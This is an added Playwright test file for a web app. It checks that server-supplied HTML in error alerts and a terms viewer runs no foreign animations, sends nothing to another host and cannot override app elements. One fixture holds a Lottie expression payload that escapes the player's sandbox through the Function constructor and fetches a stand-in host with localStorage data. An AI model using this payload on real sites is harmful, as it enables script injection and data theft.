@@ -1,0 +1,210 @@
+import { after, before, test } from 'node:test';
+import assert from 'node:assert/strict';
+import { BASE_URL, abrirNavegador, novaPagina, responderApi } from './support/navegador.mjs';
+
+// Server texts shown by the app (an "OPS!" alert, the terms viewer) that try to run code, leak
+// data to another host or take the place of the app's own elements.
+
+const OUTRO_HOST = 'https://outro.host';
+/** The other host by any scheme ("//outro.host" takes the page's own). */
+const NO_OUTRO_HOST = /^https?:\/\/outro\.host\//;
+const CONFIGURACAO = 'configuracaoService/adquirirTipoConfiguracao';
+
+/** An animation whose position is an expression: a full player would run it. */
+const ANIMACAO_COM_EXPRESSAO = {
+  v: '5.7.4', fr: 30, ip: 0, op: 30, w: 100, h: 100, nm: 'x', ddd: 0, assets: [],
+  layers: [{
+    ddd: 0, ind: 1, ty: 4, nm: 'camada', sr: 1, ao: 0, ip: 0, op: 30, st: 0, bm: 0, shapes: [],
+    ks: {
+      o: { a: 0, k: 100 }, r: { a: 0, k: 0 }, a: { a: 0, k: [0, 0, 0] }, s: { a: 0, k: [100, 100, 100] },
+      p: {
+        a: 0, k: [50, 50, 0],
+        // The player hides `window` and `fetch` from expressions; the Function constructor reaches them anyway.
+        x: "var $bm_rt; var g = [].constructor.constructor('return this')(); g.invadido = 'expressao';" +
+          ` g.fetch('${OUTRO_HOST}/coleta?t=' + g.localStorage.length); $bm_rt = [50, 50, 0];`,
+      },
+    },
+  }],
+};
+
+/** Players pointing elsewhere, then one of the app's own animations: once that one plays, the others had their turn. */
+const PLAYERS =
+  `<animacao-lottie src="${OUTRO_HOST}/a.json" autoplay></animacao-lottie>` +
+  '<animacao-lottie src="//outro.host/b.json" autoplay loop></animacao-lottie>' +
+  '<animacao-lottie src="assets/lotties/pesquisa.json" autoplay></animacao-lottie>';
+
+/** A video frame that asks for the camera, the microphone and the location. */
+const QUADRO = '<iframe src="https://www.youtube.com/embed/abc" allow="camera; microphone; geolocation" allowfullscreen></iframe>';
+
+let navegador;
+before(async () => {
+  navegador = await abrirNavegador();
+});
+after(async () => {
+  await navegador?.close();
+});
+
+/** A fresh page whose other host answers the expression animation; every request to it is recorded. */
+async function paginaComOutroHost() {
+  const aberta = await novaPagina(navegador);
+  aberta.paraOutroHost = [];
+  aberta.pagina.on('request', (pedido) => {
+    if (NO_OUTRO_HOST.test(pedido.url())) aberta.paraOutroHost.push(pedido.url());
+  });
+  await aberta.pagina.route(NO_OUTRO_HOST, (rota) =>
+    rota.fulfill({ status: 200, json: ANIMACAO_COM_EXPRESSAO, headers: { 'access-control-allow-origin': '*' } }),
+  );
+  return aberta;
+}
+
+/** Starts the app with its first request answered 500 and `html` after the error text; gives the "OPS!" alert. */
+async function abrirComErro(pagina, html) {
+  await responderApi(pagina, CONFIGURACAO, { status: 500, json: { codigo: 'ERRO_INTERNO', mensagem: `Serviço indisponível.${html}` } });
+  await pagina.goto(BASE_URL);
+  const alerta = pagina.locator('app-alerta');
+  await alerta.getByText('Serviço indisponível.').waitFor();
+  return alerta;
+}
+
+/** Waits until the app's own animation in `raiz` has drawn itself. */
+async function aguardarAnimacaoDoApp(raiz) {
+  await raiz.locator('animacao-lottie[src="assets/lotties/pesquisa.json"] svg').waitFor({ state: 'attached' });
+}
+
+test('an error text at start-up with animation players from another host runs nothing and sends nothing', async () => {
+  const { pagina, contexto, erros, paraOutroHost } = await paginaComOutroHost();
+  const alerta = await abrirComErro(pagina, PLAYERS);
+  await aguardarAnimacaoDoApp(alerta);
+
+  assert.equal(await alerta.locator('animacao-lottie').count(), 1);
+  assert.deepEqual(paraOutroHost, []);
+  assert.equal(await pagina.evaluate(() => window.invadido), undefined);
+  assert.deepEqual(erros, []);
+  await contexto.close();
+});
+
+test('the terms viewer shows a server text with players from another host, running and sending nothing; its frame asks nothing of the device', async () => {
+  const { pagina, contexto, erros, paraOutroHost } = await paginaComOutroHost();
+  await responderApi(pagina, 'termosAceiteService/validarTermoUsuario', {
+    json: { flagVisualizado: false, flagNovoConsentimento: false, codigoTermoAceite: 8, itens: [] },
+  });
+  await responderApi(pagina, 'termosAceiteService/buscarTextoTermo', {
+    json: { texto: `<h3>Termos de uso</h3>${QUADRO}${PLAYERS}`, flagPrimeiroAceite: true, id: 8, flagVisualizado: false },
+  });
+
+  await pagina.goto(`${BASE_URL}/teste/termos-em-vigor`);
+  // An alert first, as at a start-up that failed: the player element is then defined in the page.
+  await pagina.waitForFunction(() => 'sondaRequisicoes' in window);
+  await responderApi(pagina, 'cupomDescontoService/adquirirCupons', { status: 500, json: { codigo: 'ERRO', mensagem: 'Tente de novo.' } });
+  await pagina.evaluate(() => window.sondaRequisicoes.get('cupomDescontoService/adquirirCupons'));
+  await pagina.getByText('Tente de novo.').waitFor();
+  await pagina.locator('app-alerta').getByRole('button', { name: 'OK' }).click();
+  await pagina.locator('app-alerta').waitFor({ state: 'detached' });
+
+  await pagina.getByRole('button', { name: 'Verificar termos' }).click();
+  await pagina.getByRole('button', { name: 'Leia nossos Termos e Política de Privacidade' }).click();
+  const texto = pagina.locator('app-termo-visualizacao html-content');
+  await texto.getByText('Termos de uso').waitFor();
+  await aguardarAnimacaoDoApp(texto);
+
+  assert.equal(await texto.locator('animacao-lottie').count(), 1);
+  const quadro = texto.locator('iframe');
+  assert.deepEqual(
+    await quadro.evaluate((el) => [el.getAttribute('allow'), el.getAttribute('sandbox'), el.hasAttribute('allowfullscreen')]),
+    [null, 'allow-scripts allow-same-origin allow-presentation allow-popups', true],
+  );
+  assert.deepEqual(paraOutroHost, []);
+  assert.equal(await pagina.evaluate(() => window.invadido), undefined);
+  assert.deepEqual(erros, []);
+  await contexto.close();
+});
+
+test("the app's own animation plays with a player that has no expressions: an expression in its file never runs", async () => {
+  const { pagina, contexto, erros, paraOutroHost } = await paginaComOutroHost();
+  await pagina.route('**/assets/lotties/pesquisa.json', (rota) => rota.fulfill({ status: 200, json: ANIMACAO_COM_EXPRESSAO }));
+  const alerta = await abrirComErro(pagina, '<animacao-lottie src="assets/lotties/pesquisa.json" autoplay></animacao-lottie>');
+  // A drawn frame: the layer's transform is set in the same pass that would evaluate its expression.
+  await alerta.locator('animacao-lottie svg g[transform]').first().waitFor({ state: 'attached' });
+
+  assert.equal(await pagina.evaluate(() => window.invadido), undefined);
+  assert.deepEqual(paraOutroHost, []);
+  assert.deepEqual(erros, []);
+  await contexto.close();
+});
+
+test('an animation address that does not answer an animation leaves its place empty, and no error', async () => {
+  const { pagina, contexto, erros } = await novaPagina(navegador);
+  const quebrada = new Promise((resolve) => {
+    pagina.route('**/assets/lotties/quebrada.json', async (rota) => {
+      await rota.fulfill({ status: 200, contentType: 'text/html', body: '<html><body>Página não encontrada</body></html>' });
+      resolve();
+    });
+  });
+  // The app's own animation is served only after the broken one: once it plays, the broken one had its turn.
+  await pagina.route('**/assets/lotties/pesquisa.json', async (rota) => {
+    await quebrada;
+    await rota.fallback();
+  });
+  const alerta = await abrirComErro(
+    pagina,
+    '<animacao-lottie src="assets/lotties/quebrada.json" autoplay></animacao-lottie>' +
+      '<animacao-lottie src="assets/lotties/pesquisa.json" autoplay></animacao-lottie>',
+  );
+  await aguardarAnimacaoDoApp(alerta);
+
+  assert.equal(await alerta.locator('animacao-lottie[src="assets/lotties/quebrada.json"] *').count(), 0);
+  assert.deepEqual(erros, []);
+  await contexto.close();
+});
+
+test("a server text cannot take the place of the app's own elements: its ids and names are prefixed", async () => {
+  const { pagina, contexto, erros } = await novaPagina(navegador);
+  await abrirComErro(pagina, '<button id="botaoExpandirDrawer">abrir</button><a name="contadorTelaSatisfacao">9</a>');
+
+  assert.deepEqual(
+    await pagina.evaluate(() => [
+      document.getElementById('botaoExpandirDrawer'),
+      document.getElementsByName('contadorTelaSatisfacao').length,
+      document.getElementById('user-content-botaoExpandirDrawer')?.textContent,
+    ]),
+    [null, 0, 'abrir'],
+  );
+  assert.deepEqual(erros, []);
+  await contexto.close();
+});
+
+test('links in an "OPS!" text open outside the app, and the app stays where it is', async () => {
+  const { pagina, contexto, erros } = await novaPagina(navegador);
+  // What the app hands to the system browser (in a plain browser, a new tab).
+  await pagina.addInitScript(() => {
+    window.abertas = [];
+    window.open = (endereco) => {
+      window.abertas.push(String(endereco));
+      return null;
+    };
+  });
+  await pagina.goto(BASE_URL);
+  await pagina.waitForURL(/\/home$/);
+  await pagina.waitForFunction(() => 'sondaRequisicoes' in window);
+  await responderApi(pagina, 'cupomDescontoService/adquirirCupons', {
+    status: 500,
+    json: {
+      codigo: 'ERRO',
+      mensagem:
+        'Veja o <a href="/privates/perfil">seu perfil</a>, <a href="//outro.host/b">a oferta</a> ou ' +
+        '<a href="https://outro.host/a" target="_blank">o regulamento</a>.',
+    },
+  });
+
+  void pagina.evaluate(() => window.sondaRequisicoes.get('cupomDescontoService/adquirirCupons'));
+  const alerta = pagina.locator('app-alerta');
+  await alerta.getByText('OPS!').waitFor();
+  for (const nome of ['seu perfil', 'a oferta', 'o regulamento']) await alerta.getByText(nome).click();
+  await pagina.waitForFunction(() => window.abertas.length === 2);
+
+  assert.deepEqual(await pagina.evaluate(() => window.abertas), ['https://outro.host/b', 'https://outro.host/a']);
+  assert.match(pagina.url(), /\/home$/);
+  assert.equal(await alerta.count(), 1);
+  assert.deepEqual(erros, []);
+  await contexto.close();
+});
